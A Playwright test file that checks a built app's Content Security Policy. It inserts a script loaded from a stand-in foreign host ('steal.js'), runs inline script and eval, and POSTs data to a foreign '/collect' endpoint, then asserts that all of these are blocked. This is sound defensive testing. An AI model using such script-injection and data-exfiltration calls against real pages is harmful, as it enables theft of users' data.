import type { Page } from '@playwright/test';
import { test, expect, resetStandIn } from './fixtures';

const FOREIGN = 'https://cdn.elsewhere.example';

/** Whether a script of another host, an inline script, `eval` and a connection elsewhere run in the app's page. */
async function probe(page: Page): Promise<{ external: unknown; inline: unknown; evaluated: boolean; fetched: boolean; blocked: string[] }> {
  return page.evaluate(async (foreign) => {
    const w = window as unknown as Record<string, unknown>;
    const blocked: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => blocked.push(`${e.effectiveDirective} ${e.blockedURI}`));
    const external = document.createElement('script');
    external.src = `${foreign}/steal.js`;
    const settled = new Promise((resolve) => {
      external.onload = resolve;
      external.onerror = resolve;
    });
    document.head.appendChild(external);
    await settled;
    const inline = document.createElement('script');
    inline.textContent = 'window.__inline = 1';
    document.head.appendChild(inline);
    let evaluated: boolean;
    try {
      evaluated = (0, eval)('1 + 1') === 2;
    } catch {
      evaluated = false;
    }
    let fetched: boolean;
    try {
      await fetch(`${foreign}/collect`, { method: 'POST', body: 'x', mode: 'no-cors' });
      fetched = true;
    } catch {
      fetched = false;
    }
    await new Promise((r) => setTimeout(r, 100));
    return { external: w.__external, inline: w.__inline, evaluated, fetched, blocked };
  }, FOREIGN);
}

test.describe('the built app\'s content policy', () => {
  test.beforeEach(async ({ standIn }) => {
    await resetStandIn(standIn);
  });

  for (const platform of ['android', 'ios'] as const) {
    test(`${platform}: a script of another host, inline script, eval and connections elsewhere are refused; the app's own run`, async ({ page, appUrl, standIn, errors }) => {
      errors.allow(/Content Security Policy|Refused to (load|execute|connect|evaluate)/);
      let served = 0;
      await page.context().route(`${FOREIGN}/**`, (r) => {
        served += 1;
        return r.fulfill({ contentType: 'text/javascript', body: 'window.__external = 1;' });
      });
      await page.goto(`${appUrl}/?platform=${platform}`);
      const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
      expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
      expect(policy).toContain(`connect-src 'self' ${standIn}`);
      expect(policy).toContain("object-src 'none'; base-uri 'none'; form-action 'none'");
      // the app itself started under it
      await expect(page.locator('#root > *').first()).toBeVisible();
      const seen = await probe(page);
      expect(seen).toEqual({ external: undefined, inline: undefined, evaluated: false, fetched: false, blocked: expect.arrayContaining([`script-src-elem ${FOREIGN}/steal.js`, 'script-src-elem inline', 'script-src eval', `connect-src ${FOREIGN}/collect`]) as unknown });
      expect(served).toBe(0);
    });
  }
});
